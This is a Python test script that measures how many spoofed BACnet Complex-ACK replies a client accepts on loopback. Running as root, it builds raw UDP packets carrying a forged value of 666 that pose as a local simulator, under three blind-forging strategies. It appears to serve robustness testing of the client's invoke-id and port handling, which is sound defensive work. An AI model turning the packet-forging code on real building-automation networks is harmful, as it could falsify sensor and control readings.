#!/usr/bin/env python3
"""How many values a blind forger on loopback gets accepted.

A slow bacnet-sim (replies 300 ms late) is read RUNS times by `oskvel-host read`, nine values
a run. Meanwhile a forger that cannot see the traffic floods the client with Complex-ACKs
carrying the value 666 and the simulator's address and port as their source (a raw socket: run
as root). Three forgers:

  guess-from-0  the ACK a client counting its invoke ids from 0 expects: id k for the k-th
                read of the run, with that read's instance; to a fixed local port it knows
  all-256       every invoke id for every one of the nine instances, to that fixed port
  any-port      every invoke id for every instance, each burst to a port drawn from the
                kernel's ephemeral range, against a client on an ephemeral port (localPort 0,
                as the dev host's devices use it: a fresh port per round)

Prints one line per forger: "FORGER: N of M values forged". Usage:
  forged-acks.py OSKVEL_HOST BACNET_SIM [RUNS]
"""
import os
import random
import socket
import struct
import subprocess
import sys
import threading
import time

INSTANCES = [22220, 22223, 22226, 22229, 22232, 22235, 22238, 22241, 22244]
FORGED = 666.0


def ack(invoke, instance, value):
    oid = (0 << 22) | instance
    apdu = bytes([0x30, invoke, 0x0C, 0x0C]) + struct.pack(">I", oid) + bytes([0x19, 0x55, 0x3E, 0x44])
    apdu += struct.pack(">f", value) + bytes([0x3F])
    npdu = bytes([0x01, 0x00]) + apdu
    return bytes([0x81, 0x0A]) + struct.pack(">H", 4 + len(npdu)) + npdu


def datagram(src_port, dst_port, payload):
    udp = struct.pack(">HHHH", src_port, dst_port, 8 + len(payload), 0) + payload  # no UDP checksum
    loop = socket.inet_aton("127.0.0.1")
    ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0, loop, loop)
    return ip + udp  # the kernel fills in the IP checksum


def main():
    if len(sys.argv) < 3:
        sys.exit(__doc__)
    host, sim = sys.argv[1], sys.argv[2]
    runs = int(sys.argv[3]) if len(sys.argv) > 3 else 12
    if os.geteuid() != 0:
        sys.exit("forged-acks.py: needs root for the raw socket")

    simulator = subprocess.Popen([sim, "--port", "0", "--delay-ms", "300", "--duration", "600"],
                                 stdout=subprocess.PIPE, text=True)
    ready = simulator.stdout.readline()
    device_port = int(ready.split()[1].rsplit(":", 1)[1])
    probe = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    probe.bind(("127.0.0.1", 0))
    local_port = probe.getsockname()[1]
    probe.close()
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)

    with open("/proc/sys/net/ipv4/ip_local_port_range") as f:
        low, high = (int(v) for v in f.read().split())
    acks = [ack(i, inst, FORGED) for i in range(256) for inst in INSTANCES]
    # name: (frames for a port, whether the client keeps the fixed local port)
    forgers = {
        "guess-from-0": (lambda port: [datagram(device_port, port, ack(k, INSTANCES[k], FORGED)) for k in range(9)],
                         True),
        "all-256": (lambda port: [datagram(device_port, port, a) for a in acks], True),
        "any-port": (lambda port: [datagram(device_port, port, a) for a in acks], False),
    }
    try:
        for name, (frames_for, fixed) in forgers.items():
            stop = threading.Event()

            def flood():
                frames = frames_for(local_port)
                while not stop.is_set():
                    if not fixed:
                        frames = frames_for(random.randint(low, high))
                    for f in frames:
                        raw.sendto(f, ("127.0.0.1", 0))

            flooder = threading.Thread(target=flood)
            flooder.start()
            forged = total = 0
            for _ in range(runs):
                port = ["--local-port", str(local_port)] if fixed else []
                out = subprocess.run([host, "read", "--ip", "127.0.0.1", "--port", str(device_port), *port,
                                      "--timeout", "2000"], capture_output=True, text=True).stdout
                for line in out.splitlines():
                    if line.startswith("analog-input"):
                        total += 1
                        forged += ": 666 " in line
            stop.set()
            flooder.join()
            print(f"{name}: {forged} of {total} values forged")
    finally:
        simulator.terminate()
        simulator.wait()


if __name__ == "__main__":
    main()
